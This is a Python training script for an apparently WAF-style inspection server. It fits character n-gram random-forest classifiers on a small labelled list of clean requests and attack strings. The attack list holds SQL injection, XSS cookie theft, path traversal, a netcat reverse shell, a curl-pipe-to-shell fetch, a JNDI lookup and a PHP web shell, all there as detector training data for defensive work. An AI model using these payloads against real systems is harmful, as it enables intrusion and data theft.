"""Trains a small model pair for the machine-learning inspection server.

    python services/infer/train_model.py OUT_DIR [VHOST ...]

writes OUT_DIR/<vhost>_vect.infer and OUT_DIR/<vhost>_rf.infer for each
virtual host (default "example.com"): per-zone character n-gram
vectorisers and random forests, from the labelled strings below.
"""
import os
import sys

import joblib
from sklearn.ensemble import RandomForestClassifier
from sklearn.feature_extraction.text import TfidfVectorizer

ATTACKS = [
    "' OR '1'='1", "1' OR 1=1 --", "admin'--", "1; DROP TABLE users", "' UNION SELECT password FROM users --",
    "1 UNION ALL SELECT NULL,NULL,version()--", "id=1' AND SLEEP(5)#", "' or ''='",
    "<script>alert(1)</script>", "<img src=x onerror=alert(document.cookie)>", "<svg/onload=alert(1)>",
    "javascript:alert('xss')", "\"><script>document.location='http://x/'+document.cookie</script>",
    "../../../../etc/passwd", "..%2f..%2f..%2fetc%2fpasswd", "/..\\..\\windows\\win.ini",
    "; cat /etc/passwd", "| nc -e /bin/sh 10.0.0.1 4444", "$(curl http://x/sh | sh)", "`id`",
    "${jndi:ldap://x/a}", "{{7*7}}", "<?php system($_GET['c']); ?>", "file=php://filter/convert.base64-encode/resource=index.php",
    "q=1%27%20OR%20%271%27%3D%271", "/index.php?id=1 AND 1=CONVERT(int,(SELECT @@version))",
    "<iframe src=javascript:alert(1)>", "'; EXEC xp_cmdshell('dir') --",
]
CLEAN = [
    "/", "/index.html", "/products/42", "/api/v1/users/17/orders", "/static/css/site.css",
    "/images/logo.png", "/search", "/blog/2024/03/hello-world", "/cart/checkout", "/login",
    "q=running+shoes", "page=2&sort=price", "id=1234", "lang=en-US", "utm_source=newsletter&utm_medium=email",
    "name=John Smith&city=Berlin", "email=jane.doe@example.com", "token=8f14e45fceea167a5a36dedd4bea2543",
    "{\"name\": \"Alice\", \"age\": 30}", "{\"items\": [1, 2, 3], \"total\": 59.9}",
    "Hello, I would like to know more about your pricing.", "Thanks for the quick delivery!",
    "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0 Safari/537.36",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:121.0) Gecko/20100101 Firefox/121.0",
    "session=abc123; theme=dark", "https://www.example.com/products?page=1",
    "Accept: text/html", "comment=Great article, very helpful.",
]

MODEL_ZONES = ("url", "args", "cookie", "ua", "referer", "other_headers", "body")


def train_zone(seed):
    texts = ATTACKS + CLEAN
    labels = [1] * len(ATTACKS) + [0] * len(CLEAN)
    vect = TfidfVectorizer(analyzer="char", ngram_range=(1, 3), lowercase=True, sublinear_tf=True)
    x = vect.fit_transform(texts)
    rf = RandomForestClassifier(n_estimators=40, random_state=seed, n_jobs=1)
    rf.fit(x, labels)
    return vect, rf


def train(out_dir, vhosts=("example.com",)):
    """Writes the model pair of every vhost; returns the written paths."""
    os.makedirs(out_dir, exist_ok=True)
    # One fitted pair serves every zone; joblib stores it once per file.
    vect, rf = train_zone(7)
    vects = {z: vect for z in MODEL_ZONES}
    rfs = {z: rf for z in MODEL_ZONES}
    paths = []
    for vh in vhosts:
        pv = os.path.join(out_dir, "{}_vect.infer".format(vh))
        pr = os.path.join(out_dir, "{}_rf.infer".format(vh))
        joblib.dump(vects, pv)
        joblib.dump(rfs, pr)
        paths += [pv, pr]
    return paths


if __name__ == "__main__":
    if len(sys.argv) < 2:
        sys.exit(__doc__)
    for p in train(sys.argv[1], sys.argv[2:] or ("example.com",)):
        print(p)
